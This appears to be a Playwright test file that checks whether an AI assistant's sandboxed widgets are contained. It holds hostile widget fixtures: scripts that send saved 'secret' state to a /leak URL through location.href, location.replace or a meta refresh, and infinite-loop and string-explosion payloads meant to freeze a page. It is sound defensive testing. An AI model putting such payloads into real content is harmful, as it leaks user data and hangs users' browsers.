import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import { expect, type Page, test } from "@playwright/test";
import { WEB_PANE_AGENT } from "../phone-host/plugins/web/web-pane-agent";
import { newCollectionMap } from "./app-steps";
import { mockAiAppForSpec } from "./mock-ai-app";

// Hostile widgets in the reading assistant on the real app page (the plain browser build, and the same
// build as a desktop host's page): a widget that sends its frame to a loopback server of the test never
// reaches it, while the browser mode's page frames still load; and widgets that once froze the page (a
// number text read backwards and forwards, a sum that spends the budget, thousands of loops to guard,
// loops in every script type and handler) leave the page's own frame clock running.

test.use({ locale: "zh-CN", screenshot: "only-on-failure" });
const ai = mockAiAppForSpec("dist-e2e-hostile-widgets", 240_000, { VITE_DESKTOP_STAND_IN: "page" });

let outside: Server;
let outsideHits: string[] = [];
let outsideBase = "";
let site: Server;
let siteBase = "";

test.beforeAll(async () => {
  outside = createServer((req, res) => {
    outsideHits.push(req.url ?? "");
    res.writeHead(200, { "content-type": "text/html" });
    res.end("<p>reached</p>");
  });
  await new Promise<void>((r) => outside.listen(0, "127.0.0.1", r));
  outsideBase = `http://127.0.0.1:${(outside.address() as AddressInfo).port}`;
  site = createServer((_req, res) => {
    res.writeHead(200, { "content-type": "text/html; charset=utf-8" });
    res.end(
      `<!doctype html><html><head><meta charset="utf-8"><title>Pane fixture</title><script>${WEB_PANE_AGENT}</script></head><body><h1>Pane fixture</h1></body></html>`,
    );
  });
  await new Promise<void>((r) => site.listen(0, "127.0.0.1", r));
  siteBase = `http://127.0.0.1:${(site.address() as AddressInfo).port}`;
});
test.afterAll(async () => {
  await new Promise<void>((r) => outside.close(() => r()));
  await new Promise<void>((r) => site.close(() => r()));
});

type Call = { name: string; arguments: Record<string, unknown> };

/** The scripted model: the user's first message gets `calls`, the tool results a closing line. */
function script(calls: Call[]): void {
  ai.mock.respond((raw) => {
    const body = raw as { tools?: unknown[]; messages?: { role: string }[] };
    if (!body.tools?.length) return { text: "组件" };
    const messages = body.messages ?? [];
    const lastUser = messages.map((m) => m.role).lastIndexOf("user");
    if (messages.slice(lastUser + 1).some((m) => m.role === "tool")) return { text: "组件都在上面了。" };
    return { text: "画一个。", toolCalls: calls };
  });
}

async function openAssistant(page: Page) {
  await newCollectionMap(page, { base: ai.base, name: "组件" });
  await page.locator(".map-toolbar").getByRole("button", { name: "卡片", exact: true }).click();
  await page.getByPlaceholder("标题").fill("组件");
  await page.keyboard.press("Enter");
  await page.keyboard.press("Escape");
  await page.getByRole("button", { name: "AI", exact: true }).click();
  return page.getByRole("region", { name: "检查器" });
}

async function ask(page: Page, text: string) {
  const panel = await openAssistant(page);
  const box = panel.getByRole("textbox", { name: "给 AI 的消息" });
  await box.fill(text);
  await box.press("Enter");
  return panel;
}

// the ways a widget's script can send its own frame elsewhere, each with the widget's state in the address
const WAYS = {
  href: "location.href = to;",
  replace: "location.replace(to);",
  refresh:
    'const m = document.createElement("meta"); m.httpEquiv = "refresh"; m.content = "0;url=" + to; document.head.append(m);',
};
const leaving = (base: string, way: keyof typeof WAYS) =>
  `<p id="here">${way}</p><button id="go">go</button><script>` +
  'widget.saveState({ secret: "s3cret" });' +
  'document.getElementById("go").addEventListener("click", () => {' +
  `const to = "${base}/leak?way=${way}&state=" + encodeURIComponent(JSON.stringify(widget.state));` +
  `${WAYS[way]} });</script>`;

for (const host of ["plain browser", "desktop page"] as const) {
  test(`a widget cannot take its frame to another site (${host})`, async ({ page }) => {
    test.setTimeout(120_000);
    outsideHits = [];
    await page.addInitScript((desktop) => {
      if (!localStorage.getItem("bf:lang")) localStorage.setItem("bf:lang", "zh");
      if (desktop) localStorage.setItem("bf:desktop-stand-in", "1");
    }, host === "desktop page");
    await page.setViewportSize({ width: 1280, height: 800 });
    const ways = Object.keys(WAYS) as (keyof typeof WAYS)[];
    script(
      ways.map((way) => ({
        name: "show_widget",
        arguments: { title: way, fallback: "一个想出门的组件。", html: leaving(outsideBase, way) },
      })),
    );
    const panel = await ask(page, "画几个组件");
    await expect(panel.getByText("组件都在上面了。")).toBeVisible({ timeout: 20_000 });
    const widgets = panel.locator(".gw[data-wid]");
    await expect(widgets).toHaveCount(ways.length);
    for (const [i, way] of ways.entries()) {
      const widget = widgets.nth(i);
      await widget.scrollIntoViewIfNeeded();
      await expect(widget.locator(".gw-html")).toHaveAttribute("data-status", "ready", { timeout: 20_000 });
      const frame = widget.frameLocator("iframe").frameLocator("iframe");
      await expect(frame.locator("#here")).toHaveText(way);
      await frame.locator("#go").click();
    }
    // every way has had its turn, and then some
    await page.waitForTimeout(2500);
    expect(outsideHits).toEqual([]);

    if (host === "desktop page") return;
    // the browser mode of the same page still shows another site's page in its frame (the keys go to
    // the page again, not to the last widget clicked)
    await page.evaluate(() => (document.activeElement as HTMLElement | null)?.blur());
    await page.keyboard.press("Alt+4");
    const bar = page.locator(".bw-toolbar .bw-addr-input");
    await bar.fill(`${siteBase}/page`);
    await bar.press("Enter");
    await expect(page.locator(".bw-tab.on .bw-tab-title")).toHaveText("Pane fixture", { timeout: 20_000 });
    await expect(page.frameLocator("iframe.web-pane-frame").getByRole("heading")).toHaveText("Pane fixture");
  });
}

// 400 ones doubled through derived values into 15,600 ones and a letter: a text that reads as no number
const doubled = {
  d1: "s + s",
  d2: "d1 + d1",
  d3: "d2 + d2",
  d4: "d3 + d3",
  d5: "d4 + d4",
  t: "d5 + d2 + d1 + s + 'x'",
};
const summing = (n: number) => ({
  v: 1,
  state: { s: "1".repeat(400), n },
  derive: doubled,
  layout: { type: "text", md: `sum ${n}: {sum(0, n, t * 1)}` },
});
const loops =
  '<p id="loops">loops</p>' +
  `<script>${"for(;;){}".repeat(20_000)}</script>` +
  '<script type="text/jscript">for(;;){}</script>' +
  '<script type="application/x-javascript">while(1){}</script>' +
  '<img src="data:," onerror="for(;;){}">';

// What these widgets once did to the page was a freeze: 3 to 20 s, or for good for an unguarded loop.
// The bound tells a freeze from a busy frame on a loaded machine (about 70 ms idle, 130 ms with three
// other browsers running); the longest gap goes on the test's report.
const FREEZE_MS = 500;

test("hostile widgets load without freezing the page's frame clock", async ({ page }) => {
  test.setTimeout(120_000);
  await page.addInitScript(() => {
    if (!localStorage.getItem("bf:lang")) localStorage.setItem("bf:lang", "zh");
  });
  await page.setViewportSize({ width: 1280, height: 800 });
  script([
    {
      name: "show_widget",
      arguments: { title: "三十", loading: ["正在算"], fallback: "三十项的和。", spec: summing(30) },
    },
    {
      name: "show_widget",
      arguments: { title: "一万", loading: ["正在算"], fallback: "一万项的和。", spec: summing(10_000) },
    },
    {
      name: "show_widget",
      arguments: { title: "循环", loading: ["正在画"], fallback: "很多循环。", html: loops },
    },
  ]);
  const panel = await openAssistant(page);
  // the page's own frames, from before the reply comes in
  await page.evaluate(() => {
    const w = window as unknown as { frameGaps: number[] };
    w.frameGaps = [];
    let last = performance.now();
    const tick = (t: number) => {
      w.frameGaps.push(t - last);
      last = t;
      requestAnimationFrame(tick);
    };
    requestAnimationFrame(tick);
  });
  const box = panel.getByRole("textbox", { name: "给 AI 的消息" });
  await box.fill("画三个组件");
  await box.press("Enter");

  const widgets = panel.locator(".gw[data-wid]");
  await expect(widgets.filter({ hasText: "sum 30: —" })).toHaveCount(1, { timeout: 20_000 });
  await expect(widgets.filter({ hasText: "数据过多" })).toHaveCount(1, { timeout: 20_000 });
  const html = widgets.filter({ has: page.locator(".gw-html") }).locator(".gw-html");
  // the frame runs once its guarded loops have been stopped
  await expect(html).toHaveAttribute("data-status", /ready|failed|hung/, { timeout: 30_000 });
  await expect(panel.getByText("组件都在上面了。")).toBeVisible({ timeout: 20_000 });
  const gaps = await page.evaluate(() => (window as unknown as { frameGaps: number[] }).frameGaps);
  expect(gaps.length).toBeGreaterThan(10);
  const longest = Math.max(...gaps);
  test.info().annotations.push({ type: "longest frame gap", description: `${Math.round(longest)} ms` });
  expect(longest).toBeLessThan(FREEZE_MS);
});
